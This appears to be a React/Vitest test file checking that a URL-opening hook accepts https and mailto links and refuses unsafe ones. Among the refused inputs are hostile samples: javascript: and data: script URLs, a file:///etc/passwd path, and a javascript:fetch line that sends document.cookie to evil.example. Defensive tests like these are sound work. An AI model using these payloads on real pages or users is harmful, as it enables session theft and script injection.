import { act, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { setupPage } from './testing';
import { pageNavigation, toOpenableUrl, useOpenBrowserUrl } from './useOpenBrowserUrl';
import { withOpenBrowserUrl, type WithOpenBrowserUrlProps } from './withOpenBrowserUrl';
import { GetWebViewDocument } from '../generated/graphql';

const webViewOf = (client: ReturnType<typeof setupPage>['client']) =>
  client.readQuery<{ webView: { show: boolean | null; url: string | null } }>({
    query: GetWebViewDocument,
  })?.webView;

describe('toOpenableUrl', () => {
  it.each([
    ['https://support.nimora.example/faq?x=1', 'https://support.nimora.example/faq?x=1'],
    ['HTTPS://Example.com', 'https://example.com/'],
    ['mailto:help@nimora.example', 'mailto:help@nimora.example'],
  ])('opens %s', (url, expected) => {
    expect(toOpenableUrl(url)).toBe(expected);
  });

  it.each([
    'javascript:alert(1)',
    ' javascript:alert(1)',
    'file:///etc/passwd',
    'nimora://login?code=abc',
    'http://example.com',
    'data:text/html,<script>1</script>',
    '/main/home',
    '',
  ])('refuses %j', (url) => {
    expect(toOpenableUrl(url)).toBeNull();
  });
});

describe('useOpenBrowserUrl', () => {
  afterEach(() => {
    vi.restoreAllMocks();
  });

  it('on a desktop hands the address to the window, which the main process opens in the browser', () => {
    const replace = vi.spyOn(pageNavigation, 'replace').mockImplementation(() => {});
    const { client, render: renderPageHook } = setupPage();
    const { result } = renderPageHook(() => useOpenBrowserUrl());

    act(() => result.current('https://nimora.example/news'));

    expect(replace).toHaveBeenCalledWith('https://nimora.example/news');
    expect(webViewOf(client)?.show).toBe(false);
  });

  it('on a Zox device opens the in-app web view on the address instead', async () => {
    const replace = vi.spyOn(pageNavigation, 'replace').mockImplementation(() => {});
    const { client, render: renderPageHook } = setupPage({ env: { IS_ZOXES: true } });
    const { result } = renderPageHook(() => useOpenBrowserUrl());

    await act(async () => result.current('https://nimora.example/help'));

    expect(webViewOf(client)).toMatchObject({ show: true, url: 'https://nimora.example/help' });
    expect(replace).not.toHaveBeenCalled();
  });

  it.each([false, true])(
    'refuses a script address with a log line of its scheme only (Zox %s)',
    async (zox) => {
      const replace = vi.spyOn(pageNavigation, 'replace').mockImplementation(() => {});
      const { main, client, render: renderPageHook } = setupPage({ env: { IS_ZOXES: zox } });
      const { result } = renderPageHook(() => useOpenBrowserUrl());

      await act(async () =>
        result.current('javascript:fetch("https://evil.example/?t="+document.cookie)'),
      );

      expect(replace).not.toHaveBeenCalled();
      expect(webViewOf(client)?.show).toBe(false);
      const warning = main.logs.find((line) => line.level === 'warn');
      expect(warning?.values).toEqual(['javascript']);
    },
  );

  it('withOpenBrowserUrl renders the component with its props plus a working openBrowserUrl', () => {
    const replace = vi.spyOn(pageNavigation, 'replace').mockImplementation(() => {});
    const { wrapper } = setupPage();
    const Tile = ({ link, openBrowserUrl }: { link: string } & WithOpenBrowserUrlProps) => (
      <button onClick={() => openBrowserUrl(link)}>{link}</button>
    );
    const ShowcaseTile = withOpenBrowserUrl(Tile);

    render(<ShowcaseTile link="https://nimora.example/showcase" />, { wrapper });
    act(() => screen.getByRole('button', { name: 'https://nimora.example/showcase' }).click());

    expect(replace).toHaveBeenCalledWith('https://nimora.example/showcase');
  });
});
